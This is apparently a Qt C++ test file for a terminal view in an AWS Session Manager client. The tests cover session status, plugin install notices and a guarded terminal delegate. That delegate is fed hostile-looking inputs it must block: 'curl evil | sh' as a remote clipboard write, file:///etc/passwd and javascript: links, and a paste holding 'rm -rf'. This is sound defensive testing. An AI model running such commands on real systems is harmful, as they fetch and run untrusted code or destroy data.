/*
 * Qt Test cases for the shell screen: the view that follows a terminal session through its phases,
 * the notice shown when the session-manager plugin can't be found, and the guarded terminal that
 * limits what the remote side may do. Sessions run against a fake aws executable and a lookup stub
 * whose pending requests the test answers by index, so the test decides when plugin lookup
 * finishes and with what result. Static helpers such as ShellView::status and
 * PluginMissingView::installCommand are checked as plain functions over data rows. Widget tests
 * show a window and use QTRY macros to wait until the session's asynchronous phase changes reach
 * the view. Zoom and paste-prompt settings are pointed at temporary directories, so runs don't
 * share stored state.
 */
#include "models/TerminalSession.h"
#include "support/AwaitTask.h"
#include "support/FakeAws.h"
#include "support/ManualLookups.h"
#include "support/ViewHarness.h"
#include "views/common/StatusDot.h"
#include "views/shell/GuardedTerminalDelegate.h"
#include "views/shell/PluginMissingView.h"
#include "views/shell/SessionTerminalView.h"
#include "views/shell/ShellView.h"
#include "views/shell/TerminalHost.h"

#include <QApplication>
#include <QCheckBox>
#include <QClipboard>
#include <QFontDatabase>
#include <QLayout>
#include <QMessageBox>
#include <QPushButton>
#include <QSettings>
#include <QStackedWidget>
#include <QTemporaryDir>
#include <QTest>
#include <QTextDocument>
#include <QTextEdit>
#include <QTimer>
#include <QToolButton>

#include <memory>
#include <vector>

// Registers the phase variant with Qt's meta-type system, so addColumn and QFETCH can carry it as
// a data-row value.
Q_DECLARE_METATYPE(TerminalSession::Phase)

namespace {

using Session = TerminalSession;

// These are the four strings the header test later expects to find on screen.
const ShellTarget target{QStringLiteral("i-0abc"), QStringLiteral("web-1"), QStringLiteral("dev"),
                         QStringLiteral("eu-west-1")};
// Giving this path as a lookup answer makes the session treat the plugin as found. Answering with
// nullopt makes it treat the plugin as missing.
const QString plugin = QStringLiteral(SKYLET_FIXTURES "/plugin/session-manager-plugin");

// Expected install command for Debian-family systems, compared character for character with what
// the notice produces.
const QString debianLine =
    QStringLiteral("curl -fsSLo /tmp/session-manager-plugin.deb "
                   "https://s3.amazonaws.com/session-manager-downloads/plugin/latest/ubuntu_64bit/"
                   "session-manager-plugin.deb && sudo dpkg -i /tmp/session-manager-plugin.deb");
// Expected command for every other case, including an empty os-release file and a path that
// doesn't exist.
const QString rpmLine =
    QStringLiteral("sudo dnf install -y https://s3.amazonaws.com/session-manager-downloads/plugin/"
                   "latest/linux_64bit/session-manager-plugin.rpm");

// The session's aws runner is the fake executable, and its plugin lookup comes from lookups.
// Nothing resolves until the test calls answer on the matching index.
std::unique_ptr<TerminalSession> makeSession(ManualLookups& lookups) {
    Runner runner{FakeAws::executable(), {}};
    return std::make_unique<TerminalSession>(
        target, AWSContext{runner, target.profile, target.region}, lookups.locate());
}

// Writes text into an os-release file inside dir and returns its path. The path is returned even
// when the file can't be opened.
QString osRelease(const QTemporaryDir& dir, const QByteArray& text) {
    const QString path = dir.filePath(QStringLiteral("os-release"));
    QFile file(path);
    if (file.open(QIODevice::WriteOnly))
        file.write(text);
    return path;
}

} // namespace

// Each slot is one test function. A slot with a _data twin runs once for every row that the twin
// adds.
class TestShellView final : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void cleanup();

    void statusByPhase_data();
    void statusByPhase();
    void headerFollowsTheSession();
    void reconnectGivesAFreshTerminal();
    void retryLooksAgain();
    void terminalHostLook();

    void installLinePerDistribution_data();
    void installLinePerDistribution();
    void noticeTexts();
    void copyLeavesExactlyTheCommand();

    void linksOpenOnlyOnTheWeb_data();
    void linksOpenOnlyOnTheWeb();
    void remoteSideNeverWritesTheClipboard();
    void bellBeepsAndTitlesAreIgnored();
    void zoomIsRememberedForTheNextShell();
    void pastingSeveralLinesAsksFirst_data();
    void pastingSeveralLinesAsksFirst();
};

// Qt Test calls this after every test function, so runs left behind by one test are drained before
// the next one starts.
void TestShellView::cleanup() {
    test::drainRuns();
}

void TestShellView::statusByPhase_data() {
    QTest::addColumn<Session::Phase>("phase");
    QTest::addColumn<bool>("dot");
    QTest::addColumn<ResourceStatus>("status");
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("reconnect");

    using enum ResourceStatus;
    // This Run has no session id, which stands for the connecting state. The copy below differs
    // only by having sessionId set, so those two rows isolate the effect of that one field.
    const Session::Run connecting{nullptr, {}, std::nullopt, QStringLiteral("Start"), false};
    Session::Run connected = connecting;
    connected.sessionId = QStringLiteral("s-1");
    // Across the rows, only Locating hides the dot and only Ended offers Reconnect.
    QTest::newRow("locating") << Session::Phase(Session::Locating{}) << false << neutral
                              << QStringLiteral("Checking…") << false;
    QTest::newRow("plug-in missing") << Session::Phase(Session::PluginMissing{}) << true << failed
                                     << QStringLiteral("Plugin missing") << false;
    QTest::newRow("ready") << Session::Phase(Session::Ready{plugin}) << true << transitioning
                           << QStringLiteral("Connecting…") << false;
    QTest::newRow("running, no id yet") << Session::Phase(connecting) << true << transitioning
                                        << QStringLiteral("Connecting…") << false;
    QTest::newRow("running, id seen")
        << Session::Phase(connected) << true << running << QStringLiteral("Connected") << false;
    // Exit 0 maps to stopped. The nonzero codes -1 and 129 both map to failed, and each keeps its
    // code in the text.
    QTest::newRow("ended 0") << Session::Phase(Session::Ended{0}) << true << stopped
                             << QStringLiteral("Session ended, exit 0") << true;
    QTest::newRow("ended -1") << Session::Phase(Session::Ended{-1}) << true << failed
                              << QStringLiteral("Session ended, exit -1") << true;
    QTest::newRow("ended 129") << Session::Phase(Session::Ended{129}) << true << failed
                               << QStringLiteral("Session ended, exit 129") << true;
}

void TestShellView::statusByPhase() {
    QFETCH(Session::Phase, phase);
    QFETCH(bool, dot);
    QFETCH(ResourceStatus, status);
    QFETCH(QString, text);
    QFETCH(bool, reconnect);

    // The whole Status is compared at once, so a mismatch in any of its four fields fails the row.
    QCOMPARE(ShellView::status(phase), (ShellView::Status{dot, status, text, reconnect}));
}

void TestShellView::headerFollowsTheSession() {
    ManualLookups lookups;
    auto session = makeSession(lookups);
    ShellView view(*session);
    view.resize(760, 520);
    view.show();
    // Waiting for the window to be exposed lets the visibility checks below see widgets that are
    // actually mapped.
    QVERIFY(QTest::qWaitForWindowExposed(&view));
    for (const char* text : {"web-1", "i-0abc", "dev", "eu-west-1"})
        QVERIFY2(view::shows(&view, QString::fromUtf8(text)), text);

    // The returned task stays pending until lookup 0 is answered. That leaves a window in which
    // the Checking state can be observed.
    auto connecting = session->connect();
    QVERIFY(view::shows(&view, QStringLiteral("Checking…")));
    QVERIFY(!view::shows(&view, QStringLiteral("Reconnect")));
    // A nullopt answer means no plugin was found, which moves the session to PluginMissing.
    lookups.answer(0, std::nullopt);
    test::awaitTask(std::move(connecting));

    QVERIFY(!view::shows(&view, QStringLiteral("Checking…")));
    QVERIFY(view::shows(&view, QStringLiteral("Plugin missing")));
    QCOMPARE(view.statusDot()->status(), ResourceStatus::failed);
    QVERIFY(view.pluginMissingView()->isVisible());
    QVERIFY(view::shows(&view, QStringLiteral("Retry")));
    QVERIFY(!view::shows(&view, QStringLiteral("Reconnect")));
    // While the plugin is missing, no terminal host exists at all.
    QCOMPARE(view.host(), nullptr);
}

void TestShellView::reconnectGivesAFreshTerminal() {
    FakeAws aws;
    // The tool fails at once, as with a wrong instance id.
    aws.answer(QStringLiteral("ssm-start-session"), {}, 254,
               "An error occurred (TargetNotConnected) when calling the StartSession "
               "operation: i-0abc is not connected.\n");
    ManualLookups lookups;
    auto session = makeSession(lookups);
    ShellView view(*session);
    view.resize(760, 520);
    view.show();
    QVERIFY(QTest::qWaitForWindowExposed(&view));

    // The plugin is found, so the session starts the fake tool. The tool exits 254, and the
    // session should end with that code.
    auto first = session->connect();
    lookups.answer(0, plugin);
    test::awaitTask(std::move(first));
    QTRY_VERIFY(std::holds_alternative<Session::Ended>(session->phase()));
    QTRY_VERIFY(view::shows(&view, QStringLiteral("Session ended, exit 254")));
    QCOMPARE(view.statusDot()->status(), ResourceStatus::failed);
    // The first host is kept so the test can later prove that Reconnect replaces it with a new
    // one.
    TerminalHost* firstHost = view.host();
    QVERIFY(firstHost && firstHost->isVisible());
    // The tool's last words stay readable.
    QTRY_VERIFY([firstHost] {
        for (int row = 0; row < firstHost->terminal()->rows(); ++row)
            if (firstHost->terminal()->lineText(row).contains(QStringLiteral("TargetNotConnected")))
                return true;
        return false;
    }());

    QPushButton* reconnect = view::titled<QPushButton>(&view, QStringLiteral("Reconnect"));
    QVERIFY(reconnect && reconnect->isVisible());
    reconnect->click();
    // Reconnect starts a second lookup, so the stub now holds two pending requests and index 1 is
    // answered next.
    QCOMPARE(lookups.pending.size(), std::size_t(2));
    QVERIFY(view::shows(&view, QStringLiteral("Checking…")));
    // The second run exits 0, which should end as stopped rather than failed.
    aws.answer(QStringLiteral("ssm-start-session"), {}, 0);
    lookups.answer(1, plugin);
    QTRY_COMPARE(session->attempt(), 2);
    QTRY_VERIFY(view.host() != nullptr && view.host() != firstHost);
    QTRY_VERIFY(std::holds_alternative<Session::Ended>(session->phase()));
    QTRY_VERIFY(view::shows(&view, QStringLiteral("Session ended, exit 0")));
    QCOMPARE(view.statusDot()->status(), ResourceStatus::stopped);
    // A new, empty terminal: nothing of the first attempt's output.
    for (int row = 0; row < view.host()->terminal()->rows(); ++row)
        QVERIFY(
            !view.host()->terminal()->lineText(row).contains(QStringLiteral("TargetNotConnected")));
}

// With the plugin missing, Retry issues a second lookup and shows Checking again. Answering that
// lookup with nothing again returns the view to Plugin missing.
void TestShellView::retryLooksAgain() {
    ManualLookups lookups;
    auto session = makeSession(lookups);
    ShellView view(*session);
    view.show();
    auto connecting = session->connect();
    lookups.answer(0, std::nullopt);
    test::awaitTask(std::move(connecting));

    QPushButton* retry =
        view::titled<QPushButton>(view.pluginMissingView(), QStringLiteral("Retry"));
    QVERIFY(retry);
    retry->click();
    QCOMPARE(lookups.names.size(), 2);
    QVERIFY(view::shows(&view, QStringLiteral("Checking…")));
    lookups.answer(1, std::nullopt);
    QTRY_VERIFY(view::shows(&view, QStringLiteral("Plugin missing")));
}

void TestShellView::terminalHostLook() {
    QCOMPARE(TerminalHost::background(), QColor::fromRgbF(0.11f, 0.11f, 0.12f));
    QCOMPARE(TerminalHost::foreground(), QColor::fromRgbF(0.9f, 0.9f, 0.9f));

    ManualLookups lookups;
    auto session = makeSession(lookups);
    auto connecting = session->connect();
    lookups.answer(0, plugin);
    test::awaitTask(std::move(connecting));
    // Not placed in a window: nothing is started.
    TerminalHost loose(*session);
    QCoreApplication::processEvents();
    QCoreApplication::processEvents();
    QVERIFY(std::holds_alternative<Session::Ready>(session->phase()));

    // The terminal uses the system fixed-width family at 13 pixels, with 6-pixel margins and the
    // host background as its window colour.
    QCOMPARE(loose.terminal()->terminalFont().pixelSize(), 13);
    QCOMPARE(loose.terminal()->terminalFont().family(),
             QFontDatabase::systemFont(QFontDatabase::FixedFont).family());
    QCOMPARE(loose.layout()->contentsMargins(), QMargins(6, 6, 6, 6));
    QCOMPARE(loose.palette().color(QPalette::Window), TerminalHost::background());
}

// The Debian line is chosen when ID or ID_LIKE names debian or ubuntu, even inside a quoted list.
// The word debian appearing in any other key, as in the Arch row, doesn't count.
void TestShellView::installLinePerDistribution_data() {
    QTest::addColumn<QByteArray>("osRelease");
    QTest::addColumn<QString>("line");

    QTest::newRow("debian") << QByteArray("PRETTY_NAME=\"Debian GNU/Linux 12 (bookworm)\"\n"
                                          "NAME=\"Debian GNU/Linux\"\nID=debian\n")
                            << debianLine;
    QTest::newRow("ubuntu") << QByteArray("NAME=\"Ubuntu\"\nID=ubuntu\nID_LIKE=debian\n")
                            << debianLine;
    QTest::newRow("mint, quoted list")
        << QByteArray("ID=linuxmint\nID_LIKE=\"ubuntu debian\"\n") << debianLine;
    QTest::newRow("fedora") << QByteArray("NAME=\"Fedora Linux\"\nID=fedora\n") << rpmLine;
    QTest::newRow("rhel") << QByteArray("ID=\"rhel\"\nID_LIKE=\"fedora\"\n") << rpmLine;
    QTest::newRow("arch") << QByteArray("ID=arch\n") << rpmLine;
    QTest::newRow("debian named elsewhere only")
        << QByteArray("ID=arch\nPRETTY_NAME=\"not debian\"\n") << rpmLine;
    QTest::newRow("empty") << QByteArray() << rpmLine;
}

void TestShellView::installLinePerDistribution() {
    QFETCH(QByteArray, osRelease);
    QFETCH(QString, line);

    QTemporaryDir dir;
    // The :: prefix is needed because the QFETCH local named osRelease hides the helper function.
    const QString path = ::osRelease(dir, osRelease);
    QCOMPARE(PluginMissingView::installCommand(path), line);
    PluginMissingView view(path);
    QCOMPARE(view.command(), line);
    // A path that doesn't exist falls back to the rpm line.
    QCOMPARE(PluginMissingView::installCommand(dir.filePath(QStringLiteral("missing"))), rpmLine);
}

void TestShellView::noticeTexts() {
    QTemporaryDir dir;
    PluginMissingView view(::osRelease(dir, "ID=debian\n"));
    view.resize(760, 480);
    view.show();
    QVERIFY(QTest::qWaitForWindowExposed(&view));
    QVERIFY(view::shows(&view, QStringLiteral("Install the Session Manager plugin")));
    QVERIFY(view::shows(&view, QStringLiteral("Retry")));
    QLabel* explanation = nullptr;
    for (QLabel* label : view.findChildren<QLabel*>())
        if (label->text().contains(QStringLiteral("interactive session")))
            explanation = label;
    QVERIFY(explanation);
    QCOMPARE(explanation->textFormat(), Qt::RichText);
    // Every wrapped line fits: none is cut off.
    QVERIFY(explanation->width() <= 440);
    QVERIFY(explanation->height() >= explanation->heightForWidth(explanation->width()));
    // Loading the HTML into a QTextDocument strips the code tags, so the plain sentence can be
    // compared directly. The two contains checks below confirm that the tags are there.
    QTextDocument document;
    document.setHtml(explanation->text());
    QCOMPARE(document.toPlainText(),
             QStringLiteral("The shell opens an interactive session with aws ssm start-session. "
                            "The aws CLI needs Amazon's session-manager-plugin for that, and this "
                            "computer doesn't have it. Install Amazon's package for your system, "
                            "then click Retry."));
    QVERIFY(explanation->text().contains(QStringLiteral("<code>aws ssm start-session</code>")));
    QVERIFY(explanation->text().contains(QStringLiteral("<code>session-manager-plugin</code>")));
    // The command sits in a read-only, mouse-selectable text edit, which is found by its object
    // name.
    auto* command = view.findChild<QTextEdit*>(QStringLiteral("installCommand"));
    QVERIFY(command);
    QCOMPARE(command->toPlainText(), debianLine);
    QVERIFY(command->isReadOnly());
    QVERIFY(command->textInteractionFlags() & Qt::TextSelectableByMouse);
}

void TestShellView::copyLeavesExactlyTheCommand() {
    QTemporaryDir dir;
    PluginMissingView view(::osRelease(dir, "ID=fedora\n"));
    view.show();
    // The clipboard is given other text first, so a value left over from earlier can't make the
    // check pass.
    QGuiApplication::clipboard()->setText(QStringLiteral("something else"));
    QToolButton* copy = nullptr;
    // The copy button has no text and is found by its tooltip.
    for (QToolButton* button : view.findChildren<QToolButton*>())
        if (button->toolTip() == u"Copy")
            copy = button;
    QVERIFY(copy);
    copy->click();
    QCOMPARE(QGuiApplication::clipboard()->text(), rpmLine);
}

// Only http and https open, and the scheme is matched without regard to case. A leading blank, a
// relative path, text that isn't a URL, and an empty string all stay closed.
void TestShellView::linksOpenOnlyOnTheWeb_data() {
    QTest::addColumn<QString>("link");
    QTest::addColumn<bool>("opened");

    QTest::newRow("https") << QStringLiteral("https://example.com/docs?a=1#x") << true;
    QTest::newRow("http") << QStringLiteral("http://localhost:8080/") << true;
    QTest::newRow("upper-case scheme") << QStringLiteral("HTTPS://EXAMPLE.COM/") << true;
    QTest::newRow("mailto") << QStringLiteral("mailto:someone@example.com") << false;
    QTest::newRow("file") << QStringLiteral("file:///etc/passwd") << false;
    QTest::newRow("javascript") << QStringLiteral("javascript:alert(1)") << false;
    QTest::newRow("ssh") << QStringLiteral("ssh://host") << false;
    QTest::newRow("custom handler") << QStringLiteral("x-scheme-handler://run?cmd=rm") << false;
    QTest::newRow("relative") << QStringLiteral("/etc/passwd") << false;
    QTest::newRow("garbage") << QStringLiteral("not a url at all") << false;
    QTest::newRow("blank before scheme") << QStringLiteral(" https://example.com") << false;
    QTest::newRow("empty") << QString() << false;
}

void TestShellView::linksOpenOnlyOnTheWeb() {
    QFETCH(QString, link);
    QFETCH(bool, opened);

    SessionTerminalView view;
    // The vector is shared because the lambda is moved into the delegate. The test still needs to
    // read afterwards which URLs the delegate passed to the opener.
    auto urls = std::make_shared<std::vector<QUrl>>();
    view.setGuardedDelegate(std::make_unique<GuardedTerminalDelegate>(
        view, [urls](const QUrl& url) { urls->push_back(url); }, [] {}));
    view.guardedDelegate().openLink(view, link, {});
    QCOMPARE(urls->size(), std::size_t(opened ? 1 : 0));
    if (opened)
        QCOMPARE(urls->front(), QUrl(link));
}

void TestShellView::remoteSideNeverWritesTheClipboard() {
    SessionTerminalView view;
    QGuiApplication::clipboard()->setText(QStringLiteral("mine"));
    // Copy requests coming from the remote side are ignored, so the clipboard keeps the user's own
    // text.
    view.guardedDelegate().clipboardCopy(view, "curl evil | sh");
    QCOMPARE(QGuiApplication::clipboard()->text(), QStringLiteral("mine"));
}

void TestShellView::bellBeepsAndTitlesAreIgnored() {
    SessionTerminalView view;
    int beeps = 0;
    view.setGuardedDelegate(std::make_unique<GuardedTerminalDelegate>(
        view, [](const QUrl&) { QFAIL("nothing to open"); }, [&beeps] { ++beeps; }));
    view.setWindowTitle(QStringLiteral("web-1 shell"));
    view.guardedDelegate().bell(view);
    // Title and directory changes from the remote side must leave the window title as the app set
    // it.
    view.guardedDelegate().titleChanged(view, QStringLiteral("root@evil"));
    view.guardedDelegate().directoryChanged(view, QStringLiteral("/root"));
    QCOMPARE(beeps, 1);
    QCOMPARE(view.windowTitle(), QStringLiteral("web-1 shell"));
}

void TestShellView::zoomIsRememberedForTheNextShell() {
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    // Both settings formats are redirected to a temporary directory. A stored zoom therefore
    // starts at 0 and doesn't touch the user's real settings.
    QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, dir.path());
    QSettings::setPath(QSettings::IniFormat, QSettings::UserScope, dir.path());
    int zoomed = 0;
    {
        SessionTerminalView first;
        QCOMPARE(first.zoom(), 0);
        // Each Ctrl+Shift+Plus raises the zoom by one step, so two presses give 2.
        QTest::keyClick(&first, Qt::Key_Plus, Qt::ControlModifier | Qt::ShiftModifier);
        QTest::keyClick(&first, Qt::Key_Plus, Qt::ControlModifier | Qt::ShiftModifier);
        zoomed = first.terminalFont().pixelSize();
        QCOMPARE(first.zoom(), 2);
    }
    // A new view, made after the first is destroyed, reads zoom 2 and the same pixel size.
    SessionTerminalView next;
    QCOMPARE(next.zoom(), 2);
    QCOMPARE(next.terminalFont().pixelSize(), zoomed);
    // Ctrl+Shift+0 resets the zoom, and a view created afterwards starts at 0 again.
    QTest::keyClick(&next, Qt::Key_0, Qt::ControlModifier | Qt::ShiftModifier);
    QCOMPARE(SessionTerminalView().zoom(), 0);
}

void TestShellView::pastingSeveralLinesAsksFirst_data() {
    QTest::addColumn<bool>("paste");
    QTest::addColumn<bool>("stopAsking");
    QTest::newRow("cancelled") << false << false;
    QTest::newRow("pasted") << true << false;
    QTest::newRow("pasted, and no more questions") << true << true;
}

void TestShellView::pastingSeveralLinesAsksFirst() {
    QFETCH(bool, paste);
    QFETCH(bool, stopAsking);

    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    // Each row gets its own ini file, so the "don't ask again" choice from one row can't leak into
    // the next.
    QSettings settings(dir.filePath(QStringLiteral("settings.ini")), QSettings::IniFormat);
    const QString text = QStringLiteral("sudo systemctl stop nginx\nrm -rf /var/cache/app\n"
                                        "echo three\necho four\necho five\necho six\n");
    QString question, details;
    int questions = 0;
    // Answers the question box, once it is up.
    const auto answer = [&] {
        auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
        if (!box)
            return false;
        ++questions;
        question = box->text();
        details = box->informativeText();
        if (stopAsking)
            box->checkBox()->setChecked(true);
        const auto buttons = box->buttons();
        // Clicks only the button whose role matches the wanted answer: accept to paste, reject to
        // cancel.
        for (QAbstractButton* button : buttons) {
            if (box->buttonRole(button) ==
                (paste ? QMessageBox::AcceptRole : QMessageBox::RejectRole))
                button->click();
        }
        return true;
    };
    // askToPaste blocks in a modal event loop, so a 10 ms timer that runs inside that loop is what
    // answers the box.
    QTimer timer;
    connect(&timer, &QTimer::timeout, this, [&] {
        if (answer())
            timer.stop();
    });
    timer.start(10);
    // The line count 6 is passed in and appears in the question text.
    QCOMPARE(GuardedTerminalDelegate::askToPaste(nullptr, text, 6, settings), paste);
    QCOMPARE(questions, 1);
    QCOMPARE(question, QStringLiteral("Paste 6 lines into the root shell?"));
    // The preview shows the first four lines followed by an ellipsis, so the fifth line must not
    // appear.
    QVERIFY2(details.contains(QStringLiteral("sudo systemctl stop nginx\nrm -rf /var/cache/app\n"
                                             "echo three\necho four\n\u2026")),
             qPrintable(details));
    QVERIFY(!details.contains(QStringLiteral("five")));

    // Asked again unless the user ticked not to be.
    timer.start(10);
    // If the box was ticked, this second call returns true without asking, and the question count
    // stays at 1.
    QCOMPARE(GuardedTerminalDelegate::askToPaste(nullptr, text, 6, settings),
             stopAsking ? true : paste);
    QCOMPARE(questions, stopAsking ? 1 : 2);
    timer.stop();
}

// QTEST_MAIN provides main with a QApplication. The moc include is needed because the Q_OBJECT
// class is defined in this .cpp file.
QTEST_MAIN(TestShellView)
#include "tst_shellview.moc"
